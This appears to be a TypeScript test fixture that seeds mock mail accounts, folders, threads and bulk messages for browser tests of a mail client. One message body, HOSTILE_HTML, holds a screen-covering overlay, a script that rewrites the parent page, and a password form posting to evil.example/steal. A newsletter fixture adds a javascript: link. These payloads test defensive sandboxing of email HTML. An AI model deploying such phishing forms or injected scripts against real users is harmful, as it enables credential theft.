// The mailboxes the browser tests start from: two accounts, their folders and messages.
import { DOUBLE_ORIGIN } from "../support/ports";

/**
 * Both parts are optional because real headers may lack either one; the seed has a sender with an
 * address and no name.
 */
export interface DoubleAddress {
  name?: string;
  address?: string;
}

export interface DoubleMessage {
  uid: number;
  from?: DoubleAddress;
  to: DoubleAddress[];
  cc: DoubleAddress[];
  date: string;
  subject?: string;
  messageId: string;
  /** The Message-ID this one answers, and the chain above it, as a client writes them. */
  inReplyTo?: string;
  references?: string[];
  seen: boolean;
  starred: boolean;
  html?: string;
  text?: string;
  attachments: Array<{ filename: string; size?: number; contentId?: string }>;
}

/**
 * The path is the full location with "/" between levels, and the name is its last part. Ordinary
 * folders have no specialUse.
 */
export interface DoubleFolder {
  path: string;
  name: string;
  specialUse?: string;
  messages: DoubleMessage[];
  /**
   * The seed sets this one above the highest uid in the folder, so a message added under it cannot
   * clash with a seeded one.
   */
  nextUid: number;
}

export interface DoubleAccount {
  id: string;
  email: string;
  displayName: string;
  provider: string;
  type: "imap" | "pop3";
  /**
   * The first seeded account leaves this out and the second sets it, so both cases are present.
   */
  color?: string;
  signature: string;
  folders: DoubleFolder[];
  rules: Array<Record<string, unknown>>;
}

/**
 * These units are in milliseconds, to match Date.now() and the ageMs argument of message().
 */
const MINUTE = 60_000;
const HOUR = 60 * MINUTE;
const DAY = 24 * HOUR;

/**
 * The hero block is 1200 px plus 40 px of padding on both sides, 1280 px in total, so it overflows
 * a narrower pane. The ids give tests a handle on the heading, an ordinary link and a javascript:
 * link.
 */
const WIDE_NEWSLETTER = `<!doctype html><html><head><style>
body { margin: 0; font-family: Georgia, serif; }
.hero { width: 1200px; background: #0b3d91; color: #fff; padding: 40px; }
.grid td { width: 380px; padding: 16px; border: 1px solid #ccd; }
</style></head><body>
<div class="hero"><h1 id="newsletter-heading">Harbor Weekly — the wide edition</h1>
<p>This issue is laid out for a 1200 pixel wide desktop screen.</p></div>
<table class="grid" width="1200"><tr><td>Tides and trade</td><td>Ferry timetables</td><td>Lighthouse restoration</td></tr></table>
<p><a id="safe-link" href="https://example.com/harbor">Read the full issue</a></p>
<p><a id="script-link" href="javascript:alert(1)">Do not follow</a></p>
<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" width="1" height="1" alt="">
</body></html>`;

/**
 * A mail body that misbehaves on purpose: a layer over the whole viewport, a script that rewrites
 * the parent document and a form asking for a password. The paragraph and the mailto link after
 * them are ordinary content that a reader should still be able to use.
 */
const HOSTILE_HTML = `<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;background:red;z-index:99999" id="overlay">Gotcha</div>
<script>window.parent.document.body.innerHTML = "hacked";</script>
<form action="https://evil.example/steal"><input name="password"><button>Log in</button></form>
<p id="hostile-text">Your invoice is attached.</p>
<a href="mailto:billing@harbor.test" id="mail-link">Write to billing</a>`;

function message(
  uid: number,
  ageMs: number,
  fields: Partial<DoubleMessage> & { subject: string; from: DoubleAddress },
  now: number,
): DoubleMessage {
  // The fields are spread last and override the defaults. Since seen defaults to true, an unread
  // message has to say seen: false.
  return {
    uid,
    to: [{ name: "", address: "" }],
    cc: [],
    date: new Date(now - ageMs).toISOString(),
    messageId: `<m${uid}.${ageMs}@double.test>`,
    seen: true,
    starred: false,
    attachments: [],
    ...fields,
  };
}

function folder(path: string, specialUse: string | undefined, messages: DoubleMessage[]) {
  // Starting the maximum at 0 gives an empty folder a nextUid of 1. The first inbox, whose highest
  // uid is 120, gets 121.
  const nextUid = messages.reduce((max, entry) => Math.max(max, entry.uid), 0) + 1;
  // Takes the part after the last slash: "[Gmail]/Sent Mail" is named "Sent Mail", and "INBOX"
  // keeps its whole path as its name.
  const name = path.split("/").pop() ?? path;
  return { path, name, specialUse, messages, nextUid } satisfies DoubleFolder;
}

/** Thirty-two messages over two accounts, so the Unified Inbox needs Load more. */
export function seedAccounts(now = Date.now()): DoubleAccount[] {
  const ada = "ada@lumen.test";
  const ben = "ben@harbor.test";
  // Each inbox ends up with 16 messages: five written out and eleven generated here, two and
  // fourteen for the other account. The one message in Trash and the one in Projects/Lighthouse
  // come on top of those 32.
  const adaInbox: DoubleMessage[] = [
    message(
      101,
      20 * MINUTE,
      {
        from: { name: "Clara Voss", address: "clara@voss.test" },
        to: [{ name: "Ada Lumen", address: ada }],
        cc: [{ name: "Ben Harbor", address: ben }],
        subject: "Lunch on Thursday?",
        text: "Hi Ada,\n\nShall we try the new place by the river?\n    Thursday 12:30 works for me.\n\nClara",
        seen: false,
      },
      now,
    ),
    message(
      102,
      2 * HOUR,
      {
        from: { name: "Harbor Weekly", address: "newsletter@harbor-weekly.test" },
        to: [{ address: ada }],
        subject: "Harbor Weekly: the wide edition",
        html: WIDE_NEWSLETTER,
        text: "Harbor Weekly plain text version",
        seen: false,
      },
      now,
    ),
    message(
      103,
      5 * HOUR,
      {
        from: { name: "Billing", address: "no-reply@billing.test" },
        to: [{ address: ada }],
        subject: "Your invoice is ready",
        html: HOSTILE_HTML,
        attachments: [
          { filename: "invoice-0042.pdf", size: 48_213 },
          { filename: "terms.txt", size: 0 },
        ],
      },
      now,
    ),
    message(
      104,
      1 * DAY + HOUR,
      {
        from: { name: "Dmitri Okafor", address: "dmitri@okafor.test" },
        to: [{ address: ada }],
        subject: "Project Lighthouse — draft plan",
        text: "Here is the draft plan. averyveryveryveryveryveryveryveryveryveryveryveryveryveryveryveryverylongwordwithoutanybreaks",
        starred: true,
      },
      now,
    ),
    message(
      105,
      3 * DAY,
      {
        from: { address: "eve@quiet.test" },
        to: [{ address: ada }],
        subject: "",
      },
      now,
    ),
  ];
  // Adds uids 110 to 120, aged 4 to 14 days. The oldest message above is 3 days old, so the array
  // stays ordered from newest to oldest.
  for (let index = 0; index < 11; index += 1) {
    adaInbox.push(
      message(
        110 + index,
        (4 + index) * DAY,
        {
          from: { name: `Reader ${index + 1}`, address: `reader${index + 1}@letters.test` },
          to: [{ address: ada }],
          subject: `Letter number ${index + 1}`,
          text: `Letter ${index + 1} body text.`,
        },
        now,
      ),
    );
  }
  // The ages fall between those of the other inbox: 45 minutes sits between its 20 minutes and 2
  // hours. A list merged by date therefore has to mix the two accounts.
  const benInbox: DoubleMessage[] = [
    message(
      7,
      45 * MINUTE,
      {
        from: { name: "Farah Quill", address: "farah@quill.test" },
        to: [{ name: "Ben Harbor", address: ben }],
        subject: "Ferry tickets for the weekend",
        text: "Tickets attached. See you on the dock!",
        attachments: [{ filename: "tickets.pdf", size: 1_310_720 }],
        seen: false,
      },
      now,
    ),
    message(
      8,
      6 * HOUR,
      {
        from: { name: "GitHub", address: "notifications@github.com" },
        to: [{ address: ben }],
        subject: "[harbor/app] New issue opened",
        text: "A new issue was opened in harbor/app.",
      },
      now,
    ),
  ];
  // Adds uids 20 to 33, aged from 5 days and 2 hours upwards. The extra 2 hours keep these dates
  // apart from the other inbox's letters, which fall on whole days, so sorting by date meets no
  // ties.
  for (let index = 0; index < 14; index += 1) {
    benInbox.push(
      message(
        20 + index,
        (5 + index) * DAY + 2 * HOUR,
        {
          from: { name: `Sailor ${index + 1}`, address: `sailor${index + 1}@dock.test` },
          to: [{ address: ben }],
          subject: `Dock report ${index + 1}`,
          text: `Dock report ${index + 1}.`,
        },
        now,
      ),
    );
  }
  // A call builds new account, folder and message objects, so changes made to an earlier result do
  // not carry over into a later one.
  return [
    {
      id: "acc-ada",
      email: ada,
      displayName: "Ada Lumen",
      provider: "custom-imap",
      type: "imap",
      signature: "Ada",
      folders: [
        folder("INBOX", "\\Inbox", adaInbox),
        folder("Sent", "\\Sent", []),
        folder("Drafts", "\\Drafts", []),
        folder("Archive", "\\Archive", []),
        folder("Trash", "\\Trash", [
          message(
            301,
            2 * DAY,
            {
              from: { name: "Old Promo", address: "promo@shop.test" },
              to: [{ address: ada }],
              subject: "Expired offer",
              text: "This offer has expired.",
            },
            now,
          ),
        ]),
        folder("Projects/Lighthouse", undefined, [
          message(
            401,
            3 * HOUR,
            {
              from: { name: "Harbour Photos", address: "photos@lighthouse.test" },
              to: [{ address: ada }],
              subject: "The lighthouse at dusk",
              // Arrives after the first fit, and is far wider than any pane.
              html: `<p id="photo-caption">The lighthouse at dusk.</p><img alt="Lighthouse" src="${DOUBLE_ORIGIN}/__image/wide.svg?delay=900">`,
            },
            now,
          ),
        ]),
      ],
      rules: [],
    },
    {
      id: "acc-ben",
      email: ben,
      displayName: "",
      provider: "gmail",
      type: "imap",
      color: "#f59e0b",
      signature: "",
      folders: [
        folder("INBOX", "\\Inbox", benInbox),
        folder("[Gmail]/Sent Mail", "\\Sent", []),
        folder("[Gmail]/All Mail", "\\Archive", []),
        folder("[Gmail]/Trash", "\\Trash", []),
        folder("Receipts", undefined, []),
      ],
      rules: [],
    },
  ];
}

/**
 * Folders a level and two deep below "Projects", listed after the seed's "Projects/Lighthouse",
 * so the folder tree has parents to find and an order to mend.
 */
export function nestedFolders(now = Date.now()): DoubleFolder[] {
  const memo = (uid: number, subject: string) =>
    message(uid, 3 * DAY, { from: { name: "Planner", address: "plans@lumen.test" }, subject }, now);
  return [
    folder("Projects", undefined, []),
    folder("Projects/2027", undefined, [memo(501, "Plans for 2027")]),
    folder("Projects/2027/Q1", undefined, [memo(511, "First quarter"), memo(512, "Kick-off")]),
    folder("Clients", undefined, []),
  ];
}

/** Many small messages for one inbox, for measuring the list with a large mailbox. */
export function bulkMessages(count: number, firstUid: number, now = Date.now()): DoubleMessage[] {
  // Only builds the messages; the caller has to store them and move the folder's nextUid past
  // firstUid + count - 1. Starting at 121 with a count of 400 uses uids 121 to 520.
  const found: DoubleMessage[] = [];
  for (let index = 0; index < count; index += 1) {
    // Messages are 7 minutes apart, and a higher uid means an older message. Every third one, from
    // index 0, is unread, which makes 134 of 400. The sender domains repeat after 40 and the
    // subject words after 4.
    found.push(
      message(
        firstUid + index,
        (index + 1) * MINUTE * 7,
        {
          from: { name: `Sender ${index}`, address: `sender${index}@bulk${index % 40}.test` },
          to: [{ address: "ada@lumen.test" }],
          subject: `Bulk message ${index} about ${["tides", "ferries", "lanterns", "maps"][index % 4]}`,
          text: `Body of bulk message ${index}.`,
          seen: index % 3 !== 0,
        },
        now,
      ),
    );
  }
  return found;
}

/**
 * A conversation of Ada's across Inbox and Sent: Clara asks, Ada answers from Sent, Clara and
 * Dmitri answer her (a fork of two replies to one message), and Clara's last word is unread.
 */
export function threadMessages(now = Date.now()): {
  inbox: DoubleMessage[];
  sent: DoubleMessage[];
} {
  const ada = { name: "Ada Lumen", address: "ada@lumen.test" };
  const clara = { name: "Clara Voss", address: "clara@voss.test" };
  const dmitri = { name: "Dmitri Okafor", address: "dmitri@okafor.test" };
  const first = "<boat-1@voss.test>";
  const answer = "<boat-2@lumen.test>";
  const text = (words: string) => ({ text: words, to: [ada], seen: true });
  return {
    inbox: [
      message(
        601,
        10 * MINUTE,
        {
          ...text("Saturday it is then. Bring the map!"),
          from: clara,
          subject: "Re: Boat trip on Saturday",
          messageId: "<boat-3@voss.test>",
          inReplyTo: answer,
          references: [first, answer],
          seen: false,
        },
        now,
      ),
      message(
        602,
        30 * MINUTE,
        {
          ...text("Count me in too."),
          from: dmitri,
          subject: "Re: Boat trip on Saturday",
          messageId: "<boat-4@okafor.test>",
          inReplyTo: answer,
          references: [first, answer],
          starred: true,
        },
        now,
      ),
      message(
        603,
        3 * HOUR,
        {
          ...text("Shall we take the boat out on Saturday?"),
          from: clara,
          subject: "Boat trip on Saturday",
          messageId: first,
          attachments: [{ filename: "route.pdf", size: 20_480 }],
        },
        now,
      ),
    ],
    sent: [
      message(
        611,
        2 * HOUR,
        {
          ...text("Yes please, Saturday morning suits me."),
          from: ada,
          to: [clara, dmitri],
          subject: "Re: Boat trip on Saturday",
          messageId: answer,
          inReplyTo: first,
          references: [first],
        },
        now,
      ),
    ],
  };
}
